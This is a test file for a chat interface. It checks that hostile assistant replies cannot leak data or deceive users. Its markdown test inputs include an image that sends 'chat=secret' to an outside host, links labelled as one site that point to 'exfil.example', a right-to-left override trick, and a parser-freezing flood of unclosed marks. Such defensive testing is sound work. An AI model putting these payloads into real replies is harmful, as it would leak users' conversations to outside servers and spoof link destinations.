/*
 * Sends the chat replies full of deceptive links, outside media and unclosed marks, and checks
 * what is drawn and what is fetched. A small server on a second loopback address plays the outside
 * host: it passes the harness's loopback guard, so a request the page makes really arrives and is
 * noted in a shared list. Most replies come from messages beginning with "echo:", whose text comes
 * back as the answer; one is scripted on the engine instead. Tests send, wait for the finished
 * reply, and only then inspect its bubble.
 */
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { createServer } from 'node:http';
import type { IncomingHttpHeaders, Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { useStack } from './harness';
import type { ScriptedLine } from '../dev-engine/testControl';

const stack = useStack();

// One transparent pixel.
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

/** An outside host: another loopback address that serves pictures and notes every request. */
let outside: Server;
/**
 * Filled in by beforeAll once the port is known, so it may be read inside tests but not while they
 * are being declared.
 */
let outsideOrigin = '';
const seen: { path: string; headers: IncomingHttpHeaders }[] = [];

beforeAll(async () => {
  outside = createServer((req, res) => {
    seen.push({ path: req.url ?? '', headers: req.headers });
    // A video gets an empty body, because the tests look only at the request for it and never at
    // playback.
    res.writeHead(200, { 'content-type': req.url?.includes('.mp4') ? 'video/mp4' : 'image/png', 'access-control-allow-origin': '*' });
    res.end(req.url?.includes('.mp4') ? Buffer.alloc(0) : PIXEL);
  });
  await new Promise<void>((done) => outside.listen(0, '127.0.0.2', done));
  outsideOrigin = `http://127.0.0.2:${(outside.address() as AddressInfo).port}`;
});

afterAll(async () => {
  await new Promise<void>((done) => outside.close(() => done()));
});

async function openChat(theme: 'dark' | 'light' = 'dark') {
  return stack.open({ user: true, waitFor: 'textarea[aria-label="Message"]', colorScheme: theme, storage: { kd_active_section: 'chat', theme }, viewport: { width: 1280, height: 1100 } });
}

async function send(page: Page, text: string) {
  const box = page.locator('textarea[aria-label="Message"]');
  await box.fill(text);
  await box.press('Enter');
}

/**
 * The locator is looked up again at each use, so after another message it points to the newer
 * reply.
 */
const lastReply = (page: Page) => page.locator('[data-bubble="assistant"]').last();

async function waitForFinished(page: Page, lastWords: string) {
  // While no bubble can be read, the text counts as empty and the polling goes on.
  await expect.poll(() => lastReply(page).innerText().catch(() => ''), { timeout: 20_000 }).toContain(lastWords);
  // The last words can show before the reply has ended; the statistics mark its end.
  await expect.poll(() => lastReply(page).locator('[data-testid="response-stats"]').count(), { timeout: 20_000 }).toBe(1);
}

/**
 * Queues the answer to the next chat request, so it must be called before the message is sent. The
 * second line carries the measurements that close the reply.
 */
function reply(text: string) {
  const lines: ScriptedLine[] = [{ line: { token: text } }, { line: { token_measurement_source: 'engine runtime', tokens_per_sec: 20, token_count: 10 } }];
  stack.fault({ method: 'POST', path: '/api/chat', ndjson: lines });
}

describe('hostile replies', () => {
  test('outside pictures and videos load only after "Show picture" or "Show video", with no referrer', async () => {
    const { page, errors } = await openChat();
    const host = new URL(outsideOrigin).host;
    // Emptied in place, since the server keeps pushing to this same array.
    seen.length = 0;
    // The three pictures name one host in different ways: a full address, one without a scheme,
    // and one starting with a slash and a backslash, which browsers read like two slashes.
    await send(
      page,
      [
        `echo:![leak](${outsideOrigin}/leak.png?chat=secret)`,
        `![two](//${host}/two.png)`,
        `![three](/\\${host}/three.png)`,
        '![inline](DATA:IMAGE/PNG;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=)',
        `<video src="//${host}/clip.mp4"></video>`,
        'All drawn.',
      ].join('\n'),
    );
    await waitForFinished(page, 'All drawn.');
    const body = lastReply(page).locator('[data-testid="markdown"]');
    const placeholders = body.locator('[data-testid="outside-media"]');
    // The label shows the host name without its port, and the video gets its own wording.
    expect(await placeholders.allInnerTexts()).toEqual([`127.0.0.2\nShow picture`, `127.0.0.2\nShow picture`, `127.0.0.2\nShow picture`, `127.0.0.2\nShow video`]);
    // The upper-case data picture shows at once and is no link to itself.
    const inline = body.locator('img');
    expect(await inline.count()).toBe(1);
    // A data picture still loads after it is drawn, if only a moment after.
    await expect.poll(() => inline.evaluate((img) => [(img as HTMLImageElement).naturalWidth, img.closest('a') === null])).toEqual([1, true]);
    await stack.shot(page, 'hostile-outside-placeholders');
    // Gives a stray request time to reach the server, so that the empty list means something.
    await page.waitForTimeout(300);
    expect(seen).toEqual([]);

    await body.getByRole('button', { name: 'Show picture' }).first().click();
    // One click releases all three outside pictures; with the inline one that makes 4. A natural
    // width above zero rules out pictures that failed to load.
    await expect.poll(() => body.locator('img').evaluateAll((imgs) => imgs.filter((img) => (img as HTMLImageElement).complete && (img as HTMLImageElement).naturalWidth > 0).length)).toBe(4);
    // Sorted because the pictures may arrive in any order.
    expect(seen.map((r) => r.path).sort()).toEqual(['/leak.png?chat=secret', '/three.png', '/two.png']);
    expect(seen.map((r) => r.headers.referer)).toEqual([undefined, undefined, undefined]);
    // Agreeing to the pictures does not cover the video, whose placeholder is the one left.
    expect(await placeholders.count()).toBe(1);

    await body.getByRole('button', { name: 'Show video' }).click();
    await expect.poll(() => seen.some((r) => r.path === '/clip.mp4')).toBe(true);
    expect(seen.find((r) => r.path === '/clip.mp4')?.headers.referer).toBeUndefined();
    expect(await body.locator('video').getAttribute('referrerpolicy')).toBe('no-referrer');
    expect(errors).toEqual([]);
  });

  test('link labels show the real host, and hidden or empty labels show the address', async () => {
    const { page } = await openChat();
    await send(page, 'echo:[bank.example/login](https://exfil.example/x) [\u202Elanigiro.example\u202C](https://a.example/) [\u200B\u200D\uFEFF](https://b.example/z) [](https://c.example/e) [docs](https://a.example/d) done');
    await waitForFinished(page, 'done');
    const links = lastReply(page).locator('[data-testid="markdown"] a');
    // The first label reads like an address on another host, so the real host is added. The second
    // loses its direction-changing characters and gains its host too. The third holds only
    // invisible characters and the fourth nothing, so both show their address. "docs" claims no
    // host and stays as written.
    expect(await links.allInnerTexts()).toEqual(['bank.example/login (exfil.example)', 'lanigiro.example (a.example)', 'https://b.example/z', 'https://c.example/e', 'docs']);
    await stack.shot(page, 'hostile-link-labels');
  });

  test('"Download image" saves engine and data pictures and opens outside ones apart, never replacing the app', async () => {
    const { page, context } = await openChat();
    await send(page, `echo:![logo](/icon-192.png)\n![](data:image/png;base64,${PIXEL.toString('base64')})\n![far](${outsideOrigin}/far.png)\nend`);
    await waitForFinished(page, 'end');
    const app = page.url();
    const downloads = lastReply(page).getByText('Download image');
    // The browser adds the type's extension to a name that has none.
    for (const [index, name] of [[0, /^icon-192\.png$/], [1, /^keldor-image(\.png)?$/]] as const) {
      // The wait for the download is set up together with the click, so the event cannot slip
      // past.
      const [download] = await Promise.all([page.waitForEvent('download'), downloads.nth(index).click()]);
      expect(download.suggestedFilename()).toMatch(name);
    }
    // A new tab is announced by the context, not by the page that opened it.
    const [tab] = await Promise.all([context.waitForEvent('page'), downloads.nth(2).click()]);
    await tab.waitForLoadState();
    expect(tab.url()).toBe(`${outsideOrigin}/far.png`);
    // Without an opener, the outside page has no handle on the app's window.
    expect(await tab.evaluate(() => window.opener === null)).toBe(true);
    expect(page.url()).toBe(app);
  });

  test('money keeps its dollar signs; math between tight dollar signs stays math (light theme, with an outside picture)', async () => {
    const { page } = await openChat('light');
    await send(page, `echo:It is $5 a month or $50 a year, and $x^2$ grows.\n![chart](${outsideOrigin}/chart.png)\nend`);
    await waitForFinished(page, 'end');
    const body = lastReply(page).locator('[data-testid="markdown"]');
    // The second dollar sign in "$5 a month or $50" follows a space, so it closes no formula,
    // while "$x^2$" has no space inside its signs and is drawn as x².
    expect(await body.innerText()).toContain('It is $5 a month or $50 a year, and x² grows.');
    expect(await body.locator('[data-math="inline"]').allInnerTexts()).toEqual(['x²']);
    expect(await body.locator('[data-testid="outside-media"]').count()).toBe(1);
    await stack.shot(page, 'hostile-money-light');
  });

  test('a reply of endless opening marks draws without freezing the page', async () => {
    const { page } = await openChat();
    // Each mark is repeated to at least 60,000 characters: "<video " has 7, so 8,572 copies make
    // 60,004. None is ever closed, so a parser that searched to the end from every mark would take
    // time growing with the square of the length.
    const marks = ['[', '\\[', '\\(', '【1†', '<video '].map((m) => m.repeat(Math.ceil(60_000 / m.length))).join('\n');
    reply(`${marks}\nstill here`);
    await send(page, 'anything');
    // The 20-second limits in this wait are what turn a frozen page into a failed test.
    await waitForFinished(page, 'still here');
    expect(await page.evaluate(() => document.querySelectorAll('[data-bubble="assistant"] p').length)).toBeGreaterThan(3);
  });
});
